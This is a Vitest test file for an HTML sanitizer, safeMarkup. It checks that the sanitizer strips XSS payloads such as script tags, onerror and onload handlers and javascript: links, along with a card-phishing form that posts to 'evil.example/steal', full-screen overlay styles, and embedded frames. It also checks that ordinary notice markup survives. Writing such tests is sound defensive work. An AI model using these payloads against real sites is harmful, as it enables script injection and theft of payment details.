// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { safeMarkup } from '../../../../src/platform/toolkit/safeMarkup'

describe('safeMarkup', () => {
  it.each([
    ['a script', '<p>Hi</p><script>alert(1)</script>', '<p>Hi</p>'],
    ['img onerror', '<img src="x" onerror="alert(1)">', '<img src="x">'],
    ['a javascript: link', '<a href="javascript:alert(1)">go</a>', '<a>go</a>'],
    ['svg onload', '<svg onload="alert(1)"></svg><b>kept</b>', '<b>kept</b>'],
    [
      'a style element that would hide the tab bar',
      '<p>Notice</p><style>.tab-bar{display:none}</style>',
      '<p>Notice</p>',
    ],
    [
      'a form posting elsewhere with its fields',
      '<form action="https://evil.example/steal" method="post"><label>Card number <input name="card"></label><select><option>Visa</option></select><textarea>x</textarea><button>Send</button></form>',
      'Card number VisaxSend',
    ],
    [
      'a style attribute that lays a banner over the app',
      '<div style="position:fixed;inset:0;z-index:9999">Enter your card</div>',
      '<div>Enter your card</div>',
    ],
    [
      "the app's own classes and ids",
      '<p class="pop-up active" id="main-tabs-container">Terms</p>',
      '<p>Terms</p>',
    ],
    [
      'frames, objects and media',
      '<iframe src="https://x.example"></iframe><object data="x"></object><video src="v"></video><p>ok</p>',
      '<p>ok</p>',
    ],
    [
      'a link out of the page',
      '<link rel="stylesheet" href="https://x.example/a.css"><p>ok</p>',
      '<p>ok</p>',
    ],
  ])('removes %s', (_case, markup, safe) => {
    expect(safeMarkup(markup)).toBe(safe)
  })

  it('keeps text-level and block markup, links and pictures', () => {
    const notice =
      '<h2>Privacy</h2><p>We keep <b>your</b> <em>data</em> safe.<br>See <a href="https://sorvana.example/privacy" title="Policy">the policy</a>.</p>' +
      '<ul><li>Orders</li></ul><table><tbody><tr><td colspan="2">Kept 2 years</td></tr></tbody></table>' +
      '<img src="https://sorvana.example/logo.png" alt="Sorvana">'
    expect(safeMarkup(notice)).toBe(notice)
    expect(safeMarkup('Earn <b>coins</b>')).toBe('Earn <b>coins</b>')
  })

  it('gives nothing for no markup', () => {
    expect(safeMarkup(undefined)).toBe('')
    expect(safeMarkup(null)).toBe('')
  })
})
